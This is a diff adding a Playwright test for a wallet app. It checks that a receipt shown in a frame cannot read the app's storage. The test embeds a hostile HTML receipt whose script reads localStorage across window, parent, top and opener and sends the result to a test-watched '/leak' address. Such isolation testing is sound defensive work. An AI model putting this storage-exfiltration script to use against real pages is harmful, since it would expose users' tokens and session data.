@@ -180,6 +180,52 @@ test('the receipt page opens signed in without a token in any address', async ()
   assert.equal((await pageRead.allHeaders()).authorization, `Bearer ${secretToken.access}`);
 });
 
+test("a receipt's script cannot read the app's storage from any way the receipt opens", async () => {
+  const { page } = await openWallet();
+  const context = page.context();
+  // What the receipt's script could read, sent to an address the test watches.
+  const leaks: string[] = [];
+  await context.route(`${API}/leak**`, async (route) => {
+    leaks.push(new URL(route.request().url()).searchParams.get('got') ?? '');
+    await route.fulfill({ status: 204 });
+  });
+  const hostile =
+    '<h1>Hostile receipt</h1><script>' +
+    'const got = [];' +
+    'for (const w of [window, parent, top, opener]) {' +
+    '  try { got.push(Object.keys(w.localStorage).join(",")); } catch { got.push("denied"); }' +
+    '}' +
+    `fetch("${API}/leak?got=" + encodeURIComponent(got.join("|")), { mode: "no-cors" });` +
+    '</script>';
+  await context.route(/\/demo\/receipts\//, (route) =>
+    route.fulfill({ contentType: 'text/html', body: hostile }),
+  );
+  await page.getByTestId('transaction-row').first().click();
+  const receipt = page.getByTestId('receipt-web-view');
+  await receipt.frameLocator('iframe[title="Receipt"]').getByText('Hostile receipt').waitFor();
+
+  // "Open": a tab of its own whose only content is a frame without permissions.
+  const opened = context.waitForEvent('page');
+  await receipt.getByRole('button', { name: 'Open' }).click();
+  const tab = await opened;
+  await tab.frameLocator('iframe').getByText('Hostile receipt').waitFor();
+  assert.equal(tab.url(), 'about:blank');
+  assert.equal(await tab.locator('h1').count(), 0, "the receipt is not the tab's document");
+
+  // "PDF": the reply is HTML, so nothing is handed on; the user is told.
+  const tabsBefore = context.pages().length;
+  await receipt.getByRole('button', { name: 'PDF' }).click();
+  await page.getByText('An error occurred').first().waitFor();
+  assert.ok(context.pages().length <= tabsBefore, 'no tab shows the reply');
+  for (const p of context.pages()) assert.ok(!p.url().startsWith('blob:'), p.url());
+
+  // Whatever ran, it read nothing of the app's.
+  await page.waitForTimeout(500);
+  for (const got of leaks) assert.doesNotMatch(got, /zolvo:/);
+  await screenshot(tab, 'wallet_receipt_hostile_framed');
+  await context.close();
+});
+
 test('the transactions list pages and opens a receipt', async () => {
   const { page } = await openWallet();
   await page.getByRole('button', { name: 'See all' }).click();
